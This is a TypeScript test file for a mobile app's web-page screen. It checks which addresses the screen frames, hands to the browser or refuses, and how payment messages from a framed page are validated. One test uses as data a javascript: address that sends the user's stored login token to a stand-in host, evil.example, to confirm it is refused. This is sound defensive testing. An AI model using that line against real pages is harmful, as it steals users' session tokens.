/*
 * Checks what the web-page screen does with the address it is given and with payment messages from
 * the page it frames. An address ends up framed, offered for the browser or refused, depending on
 * its scheme and the allowed origins. A well-formed payment message goes to the provider, and the
 * order detail from the server then decides whether the screen goes back to the order or stays.
 */
import { describe, expect, it } from 'vitest';
import type { PageOf } from '../../app/page';
import { createHarness, reply } from '../../../tests/support/screen';
import type model from './webview';

const openAt = async (h: ReturnType<typeof createHarness>, address: string) =>
  (await h.open(`/pages/my/webview?url=${encodeURIComponent(address)}`)) as unknown as PageOf<typeof model>;

describe('web-page screen', () => {
  it('should receive an address with its own query whole, since it travels percent-encoded, and frame its allowed origin', async () => {
    // The address has its own "?", "&", "#" and an escaped "%2B". Encoding turns "%2B" into
    // "%252B", so exactly one decoding restores it; a second would change the signature to "x+y".
    const address = 'https://pay.example.test/cashier?order=A1&sign=x%2By&back=https://a.test/?q=1#top';
    const page = await openAt(createHarness({ settings: { webViewOrigins: ['https://pay.example.test'], paymentOrigin: 'https://pay.example.test' } }), address);
    expect(page.data.url).toBe(address);
    // The origin is both an allowed one and the payment origin in these settings, and the frame is
    // granted `payment`.
    expect(page.data.shown).toMatchObject({ kind: 'frame', src: address, allow: 'payment' });
  });

  it('should frame the server\'s documents by default and open any other site only in the browser, on a tap', async () => {
    const h = createHarness();
    expect((await openAt(h, 'http://server.test/index/index/right')).data.shown).toMatchObject({ kind: 'frame' });
    const foreign = await openAt(h, 'https://evil.example/login');
    expect(foreign.data.shown).toEqual({ kind: 'outside', src: 'https://evil.example/login', host: 'evil.example' });
    // Opening the screen alone must not start the browser; that takes the call to `openoutside`.
    expect(h.fake.browserOpened).toEqual([]);
    foreign.openoutside();
    expect(h.fake.browserOpened).toEqual(['https://evil.example/login']);
  });

  it('should refuse an address that is no web page, noting only its scheme', async () => {
    const h = createHarness();
    const page = await openAt(h, 'javascript:fetch("https://evil.example/?t="+localStorage.wxshtoken)');
    expect(page.data.shown).toEqual({ kind: 'invalid' });
    page.openoutside();
    expect(h.fake.browserOpened).toEqual([]);
    // The note keeps the scheme and leaves out the rest, so whatever the address carries does not
    // reach the console notes.
    expect(h.app.console.notes).toEqual(['web page not shown: address with javascript']);
  });
});

describe('the payment page handing its payment to the app', () => {
  const PAY_PAGE = 'http://server.test/demo/mall/pay?no=mall-ab';
  const DETAIL = '/api/user/shop_order/detail';
  const H5 = { mweb_url: 'https://wx.tenpay.com/cgi-bin/mmpayweb-bin/checkmweb?prepay_id=p1' };

  // The order's page is opened first so that it lies under the payment page: the payment names it
  // as its origin, and going back ends there.
  async function payingPage() {
    const h = createHarness();
    await h.open('/pages/my/order/orderdetails?id=9');
    const page = await openAt(h, PAY_PAGE);
    return { h, page };
  }

  it('should take the order to its provider, back to the order, and go back once the server shows it paid', async () => {
    const { h, page } = await payingPage();
    h.fake.paymentAnswers.push('paid');
    h.fake.server.reply(DETAIL, reply.ok({ id: 9, status: 2, status_text: '待发货' }));
    await page.payfromframe({ type: 'tovaro:pay', provider: 'wxpay', order: H5, order_id: 9 });
    // The message carries the id as the number 9 and it comes out as the string "9". The origin is
    // the order's page, not the web-page screen, so a provider sends the user back to the order.
    expect(h.fake.payments).toEqual([{ provider: 'wxpay', orderData: H5, origin: { address: '/pages/my/order/orderdetails?id=9', ref: '9' } }]);
    expect(h.fake.server.last(DETAIL)?.body).toEqual({ id: '9' });
    expect(h.fake.toasts.map((t) => t.title)).toEqual(['支付成功']);
    expect(h.stack.at(-1)).toBe('/pages/my/order/orderdetails?id=9');
  });

  it('should stay on the payment page when the server does not show the order paid', async () => {
    const { h, page } = await payingPage();
    h.fake.paymentAnswers.push('cancelled');
    // Status 1 is read as unpaid where status 2 above was read as paid. The message also differs
    // in form: its order is a plain address and its id is already a string, and both are accepted.
    h.fake.server.reply(DETAIL, reply.ok({ id: 9, status: 1, status_text: '待付款' }));
    await page.payfromframe({ type: 'tovaro:pay', provider: 'alipay', order: 'https://openapi.alipay.com/gateway.do?sign=x', order_id: '9' });
    expect(h.fake.toasts.map((t) => t.title)).toEqual(['已取消支付']);
    expect(h.stack.at(-1)).toBe(`/pages/my/webview?url=${encodeURIComponent(PAY_PAGE)}`);
  });

  // Each case breaks one condition for a payment: the type, a known provider, an order id being
  // there, the id's form, and the message being a record. "9&x=1" starts with a valid id, so the
  // id has to be matched as a whole.
  it.each([
    ['no payment message', { type: 'resize', height: 300 }],
    ['an unknown provider', { type: 'tovaro:pay', provider: 'paypal', order: H5, order_id: 9 }],
    ['no order', { type: 'tovaro:pay', provider: 'wxpay', order: H5 }],
    ['an order that is no id', { type: 'tovaro:pay', provider: 'wxpay', order: H5, order_id: '9&x=1' }],
    ['no record at all', 'tovaro:pay'],
  ])('should ignore %s', async (_case, message) => {
    const { h, page } = await payingPage();
    await page.payfromframe(message);
    expect(h.fake.payments).toEqual([]);
  });
});
